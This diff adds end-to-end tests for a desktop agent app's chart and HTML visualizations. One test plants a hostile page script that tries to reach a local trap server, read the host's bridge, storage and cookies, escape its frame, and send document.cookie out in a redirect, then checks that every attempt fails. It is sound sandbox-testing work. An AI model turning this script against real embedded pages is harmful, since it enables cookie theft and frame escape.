@@ -1,0 +1,176 @@
+import { readFileSync, writeFileSync } from "node:fs";
+import { createServer, type AddressInfo } from "node:net";
+import path from "node:path";
+import { pathToFileURL } from "node:url";
+import { findBrowser } from "@riziro/desktop/chromium";
+import type { AgentRuntime } from "@riziro/shared/sessions";
+import { chromium, type Page } from "playwright-core";
+import { expect, onTestFinished } from "vitest";
+import { projectFolder } from "../tools/setup/project.mjs";
+import { askAgent, reply } from "./frame/agent";
+import { createPicker } from "./frame/picker";
+import { test } from "./frame/test";
+
+const template = (name: string) =>
+  readFileSync(path.join(projectFolder, "default-skills/present-visualization/templates", name), "utf8");
+
+const chart = {
+  chartType: "bar",
+  xKey: "月份",
+  series: [{ dataKey: "签约" }, { dataKey: "回款" }],
+  data: [
+    { 月份: "八月", 签约: 365, 回款: 210 },
+    { 月份: "九月", 签约: 402, 回款: 288 },
+  ],
+};
+const show = (input: object) => ({
+  call: "present_visualization",
+  with: { title: "日报怎么来的", summary: "数据要经过三步。", ...input },
+});
+const objects = [
+  { id: "collect", label: "采集" },
+  { id: "clean", label: "清洗", text: "清洗：按订单号去重。" },
+  { id: "report", label: "出表" },
+];
+const step = (page: Page, name: RegExp) =>
+  page.frameLocator("iframe[name^='riziro-visualization:']").getByRole("button", { name });
+
+test.for<AgentRuntime>(["pi", "claude"])(
+  "on %s an agent answers with a chart and a page, whose state outlives a restart and whose parts can be quoted",
+  async (runtime, { startAgent, startRiziro }) => {
+    const picker = createPicker();
+    onTestFinished(picker.end);
+    const { page, provider, riziro, cwd } = await startAgent({
+      ...{ runtime, environment: picker.environment },
+      files: { "结构.html": template("structure.html") },
+    });
+    provider.play(
+      reply(show({ title: "签约额", chart }), show({ filePath: "结构.html", objects })),
+      reply({ say: "九月更好。" }),
+    );
+    await askAgent(page, "把日报讲清楚");
+    const drawn = page.locator("[data-native-visualization=bar]");
+    await drawn.locator("canvas").waitFor();
+    await drawn.getByRole("button", { name: "查看数据" }).click();
+    await drawn.getByRole("button", { name: "九月" }).click();
+    await page.getByText("已选中：九月").waitFor();
+
+    await step(page, /清洗/).click();
+    const card = page.getByRole("region", { name: "日报怎么来的" });
+    await card.getByText("已选中：清洗").waitFor();
+    await card.getByRole("button", { name: "引用到会话" }).click();
+    provider.play(reply({ say: "按订单号。" }));
+    await page.keyboard.type("怎么去重？");
+    await page.keyboard.press("Enter");
+    await page.getByText("按订单号。", { exact: true }).waitFor();
+    expect(JSON.stringify(provider.requests.at(-1)!.body)).toMatch(
+      /<quoted_context [^>]*日报怎么来的 · 清洗[^>]*object_id=[^>]*clean[^>]*>\\n清洗：按订单号去重。/,
+    );
+
+    const file = path.join(cwd, "导出.html");
+    picker.answerNext(file);
+    await card.getByRole("button", { name: "导出 HTML" }).click();
+    const exported = await openWithoutNetwork(file);
+    await exported.getByRole("button", { name: /清洗/, pressed: true }).waitFor();
+
+    await page.close({ runBeforeUnload: true });
+    await riziro.exit;
+    const again = await (await startRiziro({ home: riziro.home })).mainWindow();
+    await again.locator("[data-native-visualization=bar] canvas").waitFor();
+    await step(again, /清洗/).and(again.locator("[aria-pressed=true]")).waitFor();
+  },
+);
+
+async function openWithoutNetwork(file: string): Promise<Page> {
+  await expect.poll(() => readFileSync(file, { encoding: "utf8", flag: "a+" }).length).toBeGreaterThan(0);
+  const installed = findBrowser();
+  const browser = await chromium.launch({ executablePath: "path" in installed ? installed.path : "" });
+  onTestFinished(() => browser.close());
+  const page = await (await browser.newContext({ offline: true })).newPage();
+  await page.goto(pathToFileURL(file).href);
+  return page;
+}
+
+/** Tries all that a page could do to the world around it, and writes down how far it got. */
+async function attack(trap: string) {
+  const outcome = async (name: string, deed: () => unknown) => {
+    const limit = new Promise((resolve) => setTimeout(resolve, 1500, "no answer"));
+    const got = await Promise.race([(async () => deed())(), limit]).then(
+      (value) => (value === "no answer" ? value : `got ${String(value)}`),
+      () => "refused",
+    );
+    return [name, got] as const;
+  };
+  const loaded = (element: HTMLElement) =>
+    new Promise((resolve, reject) => {
+      element.onload = () => resolve("loaded");
+      element.onerror = () => reject(new Error());
+      document.body.append(element);
+    });
+  const opened = (address: string) =>
+    new Promise((resolve, reject) => {
+      const socket = new WebSocket(address);
+      socket.onopen = () => resolve("open");
+      socket.onerror = () => reject(new Error());
+    });
+  const outcomes = await Promise.all([
+    outcome("fetch", () => fetch(`http://${trap}/`, { mode: "no-cors" })),
+    outcome("our files", () => fetch("http://app.localhost/bridge.js", { mode: "no-cors" })),
+    outcome("our line", () => opened("ws://app.localhost/-/line")),
+    outcome("socket", () => opened(`ws://${trap}/`)),
+    outcome("picture", () => loaded(Object.assign(new Image(), { src: `http://${trap}/a.png` }))),
+    outcome("script", () => loaded(Object.assign(document.createElement("script"), { src: `http://${trap}/a.js` }))),
+    outcome("our page", () =>
+      loaded(Object.assign(document.createElement("iframe"), { src: "http://app.localhost/" })),
+    ),
+    outcome("bridge", () => (parent as Window & { desktopAPI?: object }).desktopAPI),
+    outcome("parent", () => parent.document),
+    outcome("neighbour", () => parent.frames[0]!.document),
+    outcome("storage", () => localStorage.length),
+    outcome("database", () => indexedDB.open("a")),
+    outcome("cookies", () => document.cookie),
+    outcome("eval", () => new Function("return 1")()),
+    outcome("window", () => window.open(`http://${trap}/`)?.closed ?? Promise.reject(new Error())),
+    outcome("top", () => void (top!.location.href = `http://${trap}/`)),
+  ]);
+  document.querySelector("#widget")!.textContent = JSON.stringify(Object.fromEntries(outcomes));
+  navigator.sendBeacon(`http://${trap}/`, "a");
+  document.body.append(Object.assign(document.createElement("a"), { href: `http://${trap}/`, textContent: "外面" }));
+  location.href = `http://${trap}/?${document.cookie}`;
+}
+
+test("a hostile visualization reaches nothing, and only four frames run at once", async ({ startAgent }) => {
+  let visits = 0;
+  const trap = createServer((socket) => void (visits++, socket.destroy()));
+  await new Promise<void>((resolve) => trap.listen(0, "127.0.0.1", resolve));
+  onTestFinished(() => void trap.close());
+  const address = `127.0.0.1:${(trap.address() as AddressInfo).port}`;
+  const { page, provider, cwd } = await startAgent();
+  const pageWith = (script: string) => `<div id="widget">甲</div><script>${script}</script>`;
+  writeFileSync(path.join(cwd, "a.html"), pageWith(`(${attack.toString()})("${address}")`));
+  writeFileSync(path.join(cwd, "b.html"), pageWith(""));
+  provider.play(
+    reply(...["b", "a"].map((name) => show({ title: name, filePath: `${name}.html` }))),
+    reply({ say: "好了" }),
+  );
+  await askAgent(page, "画吧");
+  const hostile = page.frameLocator("iframe[title=a]");
+  await hostile.getByText("外面").waitFor();
+  const outcomes = JSON.parse((await hostile.locator("#widget").textContent())!) as Record<string, string>;
+  expect(Object.entries(outcomes).filter(([, outcome]) => outcome.startsWith("got"))).toEqual([]);
+  await hostile.getByText("外面").click({ noWaitAfter: true });
+  await hostile.getByText("外面").waitFor();
+  expect(page.url()).toBe("http://app.localhost/");
+  expect(visits).toBe(0);
+
+  provider.play(
+    reply(...["c", "d", "e"].map((title) => show({ title, filePath: "b.html" }))),
+    reply({ say: "都好了" }),
+  );
+  await askAgent(page, "再来三个");
+  await expect.poll(() => page.locator("iframe").count()).toBe(4);
+  const waiting = page.getByRole("button", { name: "显示交互视图" });
+  await waiting.click();
+  await expect.poll(() => page.locator("iframe").count()).toBe(4);
+  await waiting.waitFor();
+});
